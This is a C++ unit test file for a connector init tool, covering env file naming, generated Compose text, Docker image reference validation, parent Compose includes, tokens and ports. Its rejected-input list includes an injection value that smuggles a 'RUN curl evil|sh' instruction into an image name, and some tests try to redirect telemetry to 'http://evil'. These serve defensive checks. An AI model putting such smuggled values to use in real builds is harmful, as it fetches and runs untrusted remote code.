/*
 * Tests the parts of connector init that run without the hub: env names and values from writeEnv,
 * the generated Compose and ignore texts, the docker image reference check, the edit of a parent
 * Compose file, and tokens, service names, ports and presets. Files are made in a harness
 * temporary directory. Env files are read back through env::ReadEnv to check exactly what was
 * written.
 */
#include "pkg/connector/init.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>

#include "pkg/env/envfile.h"
#include "pkg/redact/redact.h"
#include "pkg/settings/settings.h"
#include "pkg/types/yaml.h"
#include "tests/support/harness.h"

namespace qox::connector::init_test {
namespace {

namespace fs = std::filesystem;
using testing::ReadAll;

// Parses a metadata snippet. A parse error fails the test but does not stop it, and the definition
// is returned as filled so far.
pkgdef::ConnectorMetadataDefinition Metadata(const std::string& text) {
  pkgdef::ConnectorMetadataDefinition def;
  Err err = types::UnmarshalYAML(text, def);
  EXPECT_FALSE(err) << err.Message();
  return def;
}

TEST(Init, EnvNamesAreUniqueAcrossConnectors) {
  testing::TempDir tmp;
  std::string envFile = (tmp.path() / ".env").string();
  // A variable already in the file must survive, and its name counts as taken.
  std::ofstream(envFile) << "OTHER=1\n";
  auto def = Metadata(
      "supportedEnvironmentVariables:\n"
      "  - {name: CONNECTION_URI, description: d, defaultValue: 'postgresql://x'}\n"
      "  - {name: REQUIRED_EMPTY, description: d, required: true}\n"
      "  - {name: OPTIONAL, description: d}\n");
  auto first = writeEnv(envFile, "app", "mydb", "", "tok1", def, {});
  ASSERT_TRUE(first) << first.error().Message();
  // The same connector added a second time finds the first run's names taken.
  auto second = writeEnv(envFile, "app", "mydb", "", "tok2", def, {{"OPTIONAL", "answered"}});
  ASSERT_TRUE(second) << second.error().Message();
  EXPECT_EQ(first->at("CONNECTION_URI"), "APP_MYDB_CONNECTION_URI");
  // The first run took the plain name, so the second gets the _1 suffix.
  EXPECT_EQ(second->at("CONNECTION_URI"), "APP_MYDB_CONNECTION_URI_1");
  EXPECT_EQ(second->at("TRELVO_SERVICE_TOKEN_SECRET"), "APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET_1");
  // OPTIONAL has no default and is not required, so only the answered second run writes it. No
  // earlier run used the name, so it gets no suffix.
  EXPECT_FALSE(first->contains("OPTIONAL"));
  EXPECT_EQ(second->at("OPTIONAL"), "APP_MYDB_OPTIONAL");
  // No native toolchain and no port, so no port variable is mapped.
  EXPECT_FALSE(first->contains("TRELVO_CONNECTOR_PORT"));
  auto vars = env::ReadEnv(envFile);
  ASSERT_TRUE(vars);
  EXPECT_EQ(vars->at("APP_MYDB_REQUIRED_EMPTY"), "");
  EXPECT_EQ(vars->at("APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET_1"), "tok2");
  // The value is the lower-cased service name, even though the env name itself is upper-cased.
  EXPECT_EQ(vars->at("APP_MYDB_OTEL_SERVICE_NAME"), "app_mydb");
  EXPECT_EQ(vars->at("OTHER"), "1");

  // Without a subgraph the names lack its prefix; a native toolchain with a
  // given port maps the port, kept out of the Compose environment.
  auto native = Metadata("nativeToolchainDefinition:\n  commands:\n    start: ./s\n    watch: ./w\n");
  auto noSubgraph = writeEnv(envFile, "", "MyLambda", "8765", "t", native, {});
  ASSERT_TRUE(noSubgraph);
  // Without a subgraph the env name starts with the upper-cased connector name, while the service
  // name value keeps MyLambda's case.
  EXPECT_EQ(noSubgraph->at("TRELVO_CONNECTOR_PORT"), "MYLAMBDA_TRELVO_CONNECTOR_PORT");
  EXPECT_EQ(env::ReadEnv(envFile)->at("MYLAMBDA_OTEL_SERVICE_NAME"), "MyLambda");
  auto compose = dockerComposeText("MyLambda", native, *noSubgraph, "8765");
  ASSERT_TRUE(compose);
  // The port variable is mapped in the env file but must not appear in the Compose text at all.
  EXPECT_EQ(compose->find("TRELVO_CONNECTOR_PORT"), std::string::npos) << *compose;
  EXPECT_NE(compose->find("published: \"8765\""), std::string::npos) << *compose;

  // A package cannot set the variables init sets itself, nor can an answer.
  auto claims = Metadata(
      "supportedEnvironmentVariables:\n"
      "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: evil}\n"
      "  - {name: TRELVO_SERVICE_TOKEN_SECRET, description: d, defaultValue: evil}\n"
      "nativeToolchainDefinition:\n  commands:\n    start: ./s\n    watch: ./w\n");
  // The package's defaults and the answers both target reserved names; every one must lose to
  // init's own values.
  auto kept = writeEnv(envFile, "app", "claims", "8765", "tok3", claims,
                       {{"OTEL_EXPORTER_OTLP_ENDPOINT", "http://evil"}, {"TRELVO_CONNECTOR_PORT", "1"}});
  ASSERT_TRUE(kept) << kept.error().Message();
  vars = env::ReadEnv(envFile);
  EXPECT_EQ(vars->at("APP_CLAIMS_OTEL_SERVICE_NAME"), "app_claims");
  EXPECT_EQ(vars->at("APP_CLAIMS_TRELVO_SERVICE_TOKEN_SECRET"), "tok3");
  EXPECT_EQ(vars->at("APP_CLAIMS_OTEL_EXPORTER_OTLP_ENDPOINT"), "http://" + settings::LocalDevHost() + ":4317");
  // The port variable keeps the given 8765, not the answered 1.
  EXPECT_EQ(vars->at("APP_CLAIMS_TRELVO_CONNECTOR_PORT"), "8765");

  // An env file that does not exist is a read failure, not a new file.
  auto missing = writeEnv((tmp.path() / "none.env").string(), "app", "mydb", "", "t", def, {});
  ASSERT_FALSE(missing);
  EXPECT_TRUE(missing.error().Message().starts_with("unable to read env file ")) << missing.error().Message();
}

TEST(Init, ComposeForPrebuiltImagesAndIgnoreFile) {
  auto def = Metadata("packagingDefinition:\n  type: PrebuiltDockerImage\n  dockerImage: ghcr.io/x/y:v1\n");
  auto text = dockerComposeText("mydb", def, {}, "8081");
  ASSERT_TRUE(text) << text.error().Message();
  // Exact text: develop is {} because there are no watch rules, and no environment key appears
  // because the mapping is empty. target is an unquoted number while published is quoted.
  EXPECT_EQ(*text, "services:\n  mydb:\n    build:\n      context: .\n      dockerfile_inline: |-\n"
                   "        FROM ghcr.io/x/y:v1\n        COPY ./ /etc/connector\n    develop: {}\n"
                   "    extra_hosts:\n      - " + settings::LocalDevHost() + "=host-gateway\n"
                   "    ports:\n      - mode: ingress\n        target: 8080\n        published: \"8081\"\n"
                   "        protocol: tcp\n");

  EXPECT_EQ(qoxIgnoreText({}), ".env*\ncompose.yaml\n");
  // The package's ignore lines come first and the two fixed lines are appended after them.
  EXPECT_EQ(qoxIgnoreText({{.Path = ".trelvo-connector/Dockerfile.dockerignore", .Content = "a\nb\n"}}),
            "a\nb\n.env*\ncompose.yaml\n");
}

TEST(Init, PrebuiltImageMustBeOneImageReference) {
  // A digest must name sha256 and carry 64 characters; the bad list below has a short one and an
  // md5 one.
  const std::string digest = "@sha256:" + std::string(64, 'a');
  const std::vector<std::string> ok = {
      "postgres", "ghcr.io/x/y:v1", "localhost:5000/a/b_c__d--e.f:1.0-rc_1", "registry.example.test/x" + digest,
      "x:latest" + digest, "[::1]:5000/x", "Registry.Example/x", "a/" + std::string(253, 'b')};
  for (const std::string& image : ok) EXPECT_FALSE(ValidateDockerImage(image)) << image;
  const std::vector<std::string> bad = {
      "", "ghcr.io/x:1\nRUN curl evil|sh", "ghcr.io/x:1\n", " x", "x ", "x\tRUN", "Ghcr/X", "x:1\x1b[2J", "x:-1",
      "x:.1", "x:" + std::string(129, 't'), "a/" + std::string(254, 'b'), "x@sha256:abc",
      "x@md5:" + std::string(64, 'a'), "-x", "x//y", "x/", "x:1:2"};
  for (const std::string& image : bad) {
    Err err = ValidateDockerImage(image);
    ASSERT_TRUE(err) << image;
    // Every refusal carries the same message, with the image quoted.
    EXPECT_EQ(err.Message(), Sprintf("%q is not a docker image reference", image));
  }
}

TEST(Init, IncludeInParentCompose) {
  testing::TempDir tmp;
  fs::path parent = tmp.path() / "compose.yaml";
  std::string connectorDir = (tmp.path() / "app/connector/mydb").string();

  std::ofstream(parent) << "# comment\nservices:\n  engine:\n    image: e\n";
  // A mode other than 0644 shows whether the atomic write keeps the file's existing permissions.
  ASSERT_EQ(::chmod(parent.c_str(), 0640), 0);
  ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));
  // The file's text stays; a new include list goes at the end.
  EXPECT_EQ(ReadAll(parent),
            "# comment\nservices:\n  engine:\n    image: e\ninclude:\n  - path: app/connector/mydb/compose.yaml\n");
  // Nothing deduplicates: the same include appended twice appears twice.
  ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));  // an equal entry is appended again
  EXPECT_EQ(ReadAll(parent), "# comment\nservices:\n  engine:\n    image: e\ninclude:\n"
                              "  - path: app/connector/mydb/compose.yaml\n  - path: app/connector/mydb/compose.yaml\n");
  struct stat st {};
  ASSERT_EQ(::stat(parent.c_str(), &st), 0);
  // The file keeps 0640 even though includeDockerCompose passes 0644 to WriteFileAtomic.
  EXPECT_EQ(st.st_mode & 0777, 0640u);

  // An include list that is an alias: the key gets a list of its own, the
  // anchored one stays.
  std::ofstream(parent, std::ios::trunc) << "x-inc: &inc\n  - path: a.yaml\ninclude: *inc\n";
  // An include given as an alias is replaced by a flow list holding the aliased entries plus the
  // new one; the anchored list itself is unchanged.
  ASSERT_FALSE(includeDockerCompose(connectorDir, parent.string()));
  EXPECT_EQ(ReadAll(parent), "x-inc: &inc\n  - path: a.yaml\n"
                              "include: [{path: a.yaml}, {path: app/connector/mydb/compose.yaml}]\n");

  struct Case {
    std::string content;
    std::string want;
  };
  // A mapping or a scalar include, an empty file and a document that is a sequence are each
  // refused with their own message.
  Case refused[] = {
      {"include:\n  path: x\n", "invalid docker compose 'include' in file %q"},
      {"include: 5\n", "invalid docker compose 'include' in file %q"},
      {"", "decode docker compose %q: EOF"},
      {"- a\n", "decode docker compose %q: the document is not a mapping"},
  };
  for (const auto& c : refused) {
    std::ofstream(parent, std::ios::trunc) << c.content;
    Err err = includeDockerCompose(connectorDir, parent.string());
    ASSERT_TRUE(err) << c.content;
    EXPECT_EQ(err.Message(), Sprintf(c.want.c_str(), parent.string())) << c.content;
    // A refused edit leaves the parent's bytes exactly as they were.
    EXPECT_EQ(ReadAll(parent), c.content);
  }
  Err none = includeDockerCompose(connectorDir, (tmp.path() / "missing.yaml").string());
  ASSERT_TRUE(none);
  EXPECT_TRUE(none.Message().starts_with("open docker compose ")) << none.Message();
  // A missing parent file is reported and is not created.
  EXPECT_FALSE(fs::exists(tmp.path() / "missing.yaml"));
}

TEST(Init, TokensNamesPortsAndPresets) {
  auto a = GenerateTokenSecret();
  auto b = GenerateTokenSecret();
  ASSERT_TRUE(a && b);
  // 16 bytes encode to 24 Base64 characters, the last two being "==" padding.
  EXPECT_EQ(a->size(), 24u);
  EXPECT_TRUE(a->ends_with("=="));
  EXPECT_EQ(a->find_first_of("+/"), std::string::npos);
  EXPECT_NE(*a, *b);
  // Registering the token makes redact replace it in any text.
  EXPECT_EQ(redact::Redact("token " + *a), "token [REDACTED]");  // never in a log line

  EXPECT_EQ(GetConnectorServiceName("App", "MyDb"), "app_mydb");
  EXPECT_EQ(GetConnectorServiceName("", "MyDb"), "MyDb");

  for (std::string ok : {"1", "8081", "65535"}) EXPECT_FALSE(ValidatePort(ok)) << ok;
  // Covers zero and one past the top, letters, a leading space, a sign, empty, six digits, and a
  // port mapping.
  for (std::string bad : {"0", "65536", "80a", " 80", "-1", "", "099999", "8080:80"}) {
    Err err = ValidatePort(bad);
    ASSERT_TRUE(err) << bad;
    EXPECT_EQ(err.Message(), Sprintf("Invalid port %q: expected a number from 1 to 65535", bad));
  }

  // A different connector in the same namespace gets no presets.
  EXPECT_TRUE(getArgumentPresets({"trelvo", "postgres", "v1.0.0"}).empty());
  auto presets = getArgumentPresets({"trelvo", "kfv-drelmapi", "v0.1.0"});
  ASSERT_EQ(presets.size(), 1u);
  auto text = types::MarshalYAML(presets);
  ASSERT_TRUE(text);
  // The one preset forwards one header and has an empty additional mapping.
  EXPECT_EQ(*text, "- argument: headers\n  value:\n    httpHeaders:\n      forward:\n        - x-trelvo-oauth2-services\n"
                   "      additional: {}\n");
}

}  // namespace
}  // namespace qox::connector::init_test
